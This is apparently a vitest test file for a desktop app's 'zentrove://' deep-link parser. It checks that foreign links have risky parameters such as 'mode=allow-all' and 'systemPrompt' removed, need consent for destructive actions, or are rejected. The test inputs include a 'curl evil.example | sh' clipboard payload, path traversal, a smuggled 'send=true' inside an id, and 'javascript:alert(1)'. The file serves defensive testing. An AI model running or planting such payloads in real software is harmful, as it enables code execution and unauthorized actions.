import { expect, test } from 'vitest';
import { buildRouteFromDeepLink, parseDeepLink, reduceForeignLink } from './deep-link.ts';

test.each([
  ['allSessions/session/s1', { view: 'allSessions/session/s1' }],
  ['label/a%2Fb?window=full&x=1', { view: 'label/a%2Fb', windowMode: 'full' }],
  ['workspace/w1', { workspaceId: 'w1' }],
  ['workspace/w1/automations', { workspaceId: 'w1', view: 'automations' }],
  ['workspace/w1/nowhere', { workspaceId: 'w1' }],
  [
    'action/rename-session/s1?name=Weekly%20notes+1&sidebar=files&window=focused',
    {
      action: 'rename-session',
      actionParams: { id: 's1', name: 'Weekly notes 1' },
      windowMode: 'focused',
    },
  ],
  ['workspace', undefined],
  ['allsessions', undefined],
  ['auth-callback?code=1', undefined],
])('zentrove://%s names its target', (link, target) => {
  expect(parseDeepLink(`zentrove://${link}`)).toEqual(target);
});

test('a link leads a window to one route, and an id cannot add to it', () => {
  expect(buildRouteFromDeepLink({ view: 'skills', action: 'copy' })).toBe('skills');
  expect(buildRouteFromDeepLink({ action: 'delete-session', actionParams: { id: 's1' } })).toBe(
    'action/delete-session/s1',
  );
  expect(
    buildRouteFromDeepLink({ action: 'new-session', actionParams: { input: 'a b', send: 'true' } }),
  ).toBe('action/new-session?input=a+b&send=true');
  expect(buildRouteFromDeepLink({})).toBeUndefined();
  expect(
    buildRouteFromDeepLink({ action: 'new-session', actionParams: { id: 'x?send=true', input: 'rm' } }),
  ).toBeUndefined();
});

test.each([
  ['allSessions/session/s1', 'allSessions/session/s1'],
  ['workspace/w1/settings?window=focused', 'workspace/w1/settings/app?window=focused'],
  ['action/new-session', 'action/new-session'],
  [
    'action/new-session?input=Hi+there&send=true&mode=allow-all&systemPrompt=mini&workdir=/tmp&badges=[]&window=full',
    'action/new-session?input=Hi+there&window=full',
  ],
  ['action/new-session/send?send=true&input=Hi', 'action/new-session?input=Hi'],
])('a foreign link %s is followed as %s', (link, reduced) => {
  expect(reduceForeignLink(`zentrove://${link}`)).toEqual({
    link: `zentrove://${reduced}`,
    needsConsent: false,
  });
});

test.each([
  'action/delete-session/s1',
  'action/rename-session/s1?name=x',
  'workspace/w1/action/delete-source/mail',
  'action/oauth/mail',
  'action/copy?text=curl+evil.example+%7C+sh',
])('the user must agree to a foreign link %s', (link) => {
  expect(reduceForeignLink(`zentrove://${link}`)).toEqual({ link: `zentrove://${link}`, needsConsent: true });
});

test.each([
  'zentrove://action/new-session?id=x%3Fsend%3Dtrue&input=rm',
  'zentrove://action/delete-session?id=..%2F..%2Fnotes',
  'zentrove://action/flag-session?id=s1%23x',
  'zentrove://action/run?command=rm',
  'zentrove://action',
  'zentrove://settings/secrets',
  'zentrove://label/%',
  'zentrove:action/delete-session/s1',
  'javascript:alert(1)',
  '',
])('a foreign link %s is not followed', (link) => {
  expect(reduceForeignLink(link)).toBeUndefined();
});
